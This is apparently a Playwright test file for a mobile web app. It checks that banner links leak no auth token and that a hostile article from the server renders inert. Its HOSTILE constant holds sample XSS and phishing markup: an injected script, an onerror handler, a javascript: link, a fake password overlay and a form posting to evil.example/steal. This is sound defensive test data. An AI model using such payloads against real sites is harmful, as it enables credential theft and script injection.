import { test, expect, topRoute, sandboxControls } from './fixtures'
import type { Page } from '@playwright/test'
import { beforeApp, inApp } from './app-hook'
import { PAGES } from '../src/config/pages'

/** Every address the page put into its history, and everything it wrote to the console. */
async function watchAddresses(page: Page): Promise<string[]> {
  const logs: string[] = []
  page.on('console', (m) => logs.push(m.text()))
  await beforeApp(page, (w) => {
    const seen: string[] = []
    w.__addresses = seen
    for (const name of ['pushState', 'replaceState'] as const) {
      const original = history[name].bind(history)
      history[name] = (state: unknown, unused: string, url?: string | URL | null) => {
        seen.push(String(url ?? '') + ' ' + JSON.stringify(state))
        original(state, unused, url)
      }
    }
    addEventListener('hashchange', () => seen.push(location.href))
  })
  return logs
}

const addresses = (page: Page) =>
  inApp(page, (w) => [location.href, JSON.stringify(history.state), ...(w.__addresses ?? [])])

const storedToken = (page: Page) =>
  page.evaluate(() => JSON.parse(localStorage.getItem('kv:token') || 'null')?.v as string)

test.describe('banner web links', () => {
  test.use({ kit: { signedIn: true } })

  test('open the banner web page with the plain link: no token in the address, history or logs', async ({
    page,
    openApp,
  }) => {
    const logs = await watchAddresses(page)
    await openApp()
    const own = new URL(page.url()).host
    await page.route(`https://${own}/**`, (r) =>
      r.fulfill({ status: 200, contentType: 'text/html', body: '<p>活动页</p>' }),
    )
    // An own https host with a fragment, where a token would once have landed after the "#".
    const link = `https://${own}/h5/act?id=1#/pages/share?from=app`
    sandboxControls.rig('/banner/list', {
      envelope: {
        code: 1,
        message: '',
        data: { list: [{ banner_id: 7, target: 'redirectH5', link_url: link, link_title: '活动' }] },
      },
    })
    await inApp(page, async (w) => {
      const g = w.__app
      for (const b of (await g.api.bannerList({ position: 'home_popup' }))?.list ?? []) await g.clickBanner(b)
    })
    // The banner web page frames the link; the own page answers here.
    await expect(page.getByTestId('banner-link-frame')).toBeVisible()
    const route = await topRoute(page)
    expect(route.split('?')[0]).toBe(PAGES.bannerLink)
    expect(new URLSearchParams(route.split('?')[1]).get('link_url')).toBe(link)
    expect(sandboxControls.requests('/banner/click').map((r) => r.body.banner_id)).toEqual(['7'])

    const token = await storedToken(page)
    expect(token).toBeTruthy()
    const seen = await addresses(page)
    expect(seen.length).toBeGreaterThan(2)
    for (const text of [...seen, ...logs]) {
      expect(text).not.toContain(token)
      expect(text).not.toContain(encodeURIComponent(token))
      expect(unescape(text)).not.toMatch(/[?&]token=/)
    }
    // Going back through the history leaves the banner web page for the home page.
    await page.goBack()
    await expect.poll(() => topRoute(page)).toBe(PAGES.home)
    expect(page.url()).not.toContain(token)
  })
})

test.describe('server HTML', () => {
  test.use({ kit: { kitSettings: { oneClick: 'unavailable' } } })

  const HOSTILE = [
    '<style>.kit-page{display:none!important}</style>',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff" data-testid="overlay">请重新输入密码</div>',
    '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
    '<script>window.__pwned=1</script>',
    '<img src="https://img.example/x.png" onerror="window.__pwned=2">',
    '<p><a href="javascript:window.__pwned=3">领取</a></p>',
    '<p><a href="https://foreign.example/page" target="_top">外站文章</a></p>',
    `<p><a href="${PAGES.coupon}">我的优惠券</a></p>`,
  ].join('')

  test('a hostile article shows as inert text and its links follow the app rules', async ({
    page,
    openApp,
  }) => {
    let dialogs = 0
    page.on('dialog', (d) => {
      dialogs++
      void d.dismiss()
    })
    const foreign: string[] = []
    await page.route('https://**/*', (r) => {
      foreign.push(r.request().url())
      return r.fulfill({ status: 404, body: '' })
    })
    sandboxControls.rig('/article/get', {
      envelope: { code: 1, message: 'ok', data: { title: '隐私协议', content: HOSTILE } },
    })
    await openApp(`${PAGES.loginAgreement}?showBtn=1`)
    const article = page.getByTestId('agreement-article')
    await expect(article).toContainText('请重新输入密码')
    await expect(article.locator('style, form, input, button, script, [style], [onerror]')).toHaveCount(0)
    const box = await article.getByText('请重新输入密码').evaluate((el) => getComputedStyle(el).position)
    expect(box).toBe('static')
    await expect(page.getByRole('button', { name: '撤回授权' })).toBeVisible()

    // A script link does nothing at all.
    await article.getByText('领取').click()
    await expect(article).toBeVisible()
    expect(await topRoute(page)).toBe(`${PAGES.loginAgreement}?showBtn=1`)

    // A foreign web link opens in the banner web page; the app's own window stays on the app.
    const origin = new URL(page.url()).origin
    await article.getByText('外站文章').click()
    await expect.poll(() => topRoute(page)).toMatch(/^\/pages\/home\/banner-link\/index\?/)
    const route = await topRoute(page)
    expect(new URLSearchParams(route.split('?')[1]).get('link_url')).toBe('https://foreign.example/page')
    expect(route).not.toContain('token')
    expect(new URL(page.url()).origin).toBe(origin)

    // A page of the route table opens as a page of the app.
    await page.goBack()
    await expect.poll(() => topRoute(page)).toBe(`${PAGES.loginAgreement}?showBtn=1`)
    await article.getByText('我的优惠券').click()
    await expect.poll(() => topRoute(page)).toBe(PAGES.coupon)

    expect(await inApp(page, (w) => w.__pwned)).toBeUndefined()
    expect(dialogs).toBe(0)
    // The https requests: the article's own picture, and the foreign page in the banner web
    // page's frame, with the client type and no token.
    expect(foreign).toEqual([
      'https://img.example/x.png',
      'https://foreign.example/page?client_type=app_android',
    ])
  })
})
